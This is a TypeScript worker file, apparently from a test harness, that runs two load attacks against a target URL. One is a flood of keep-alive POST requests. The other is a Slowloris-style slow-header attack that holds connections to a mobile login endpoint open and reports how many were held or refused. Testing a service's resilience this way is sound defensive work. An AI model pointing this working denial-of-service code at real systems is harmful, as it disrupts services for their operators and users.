// An attacker thread of upload_attacks.ts. "requests": `connections` keep-alive connections each sending
// `body` again as soon as its answer is read, `rounds` times or until `durationMs` is over. "sockets":
// `count` connections that send half a request's headers and then a byte every 500 ms, for `durationMs`.
import http from "node:http";
import { connect } from "node:net";
import { parentPort, workerData } from "node:worker_threads";

const { mode, url, durationMs } = workerData;
const target = new URL(url);
const end = performance.now() + durationMs;

async function requests() {
  const { headers, body, connections, rounds } = workerData;
  const payload = Buffer.from(body);
  const agent = new http.Agent({ keepAlive: true, maxSockets: connections });
  const answers = {};
  const once = () =>
    new Promise((resolve) => {
      const request = http.request(
        {
          host: target.hostname,
          port: target.port,
          path: target.pathname,
          method: "POST",
          agent,
          headers: { ...headers, "content-type": "application/json", "content-length": payload.length },
        },
        (response) => {
          response.resume();
          response.on("end", () => resolve(String(response.statusCode)));
          response.on("error", () => resolve("error"));
        },
      );
      request.on("error", (error) => resolve(error.code ?? "error"));
      request.end(payload);
    });
  await Promise.all(
    Array.from({ length: connections }, async () => {
      for (let i = 0; (rounds === undefined || i < rounds) && performance.now() < end; i++) {
        const answer = await once();
        answers[answer] = (answers[answer] ?? 0) + 1;
      }
    }),
  );
  agent.destroy();
  return { answers };
}

async function sockets() {
  const { count } = workerData;
  const open = [];
  let refused = 0;
  for (let i = 0; i < count && performance.now() < end; i += 250) {
    await Promise.all(
      Array.from(
        { length: Math.min(250, count - i) },
        () =>
          new Promise((resolve) => {
            const socket = connect({ host: target.hostname, port: Number(target.port) });
            socket.on("error", () => undefined);
            socket.once("close", () => resolve(undefined));
            socket.once("connect", () => {
              socket.write(`POST /mobile-service/MobileAuth/LogIn HTTP/1.1\r\nHost: ${target.host}\r\nX-Slow: `);
              open.push(socket);
              resolve(undefined);
            });
          }),
      ),
    );
  }
  const timer = setInterval(() => {
    for (const socket of open) if (!socket.destroyed) socket.write("a");
  }, 500);
  while (performance.now() < end) await new Promise((r) => setTimeout(r, 100));
  clearInterval(timer);
  const held = open.filter((s) => !s.destroyed).length;
  refused = count - held;
  for (const socket of open) socket.destroy();
  return { held, refused };
}

parentPort.postMessage(mode === "sockets" ? await sockets() : await requests());
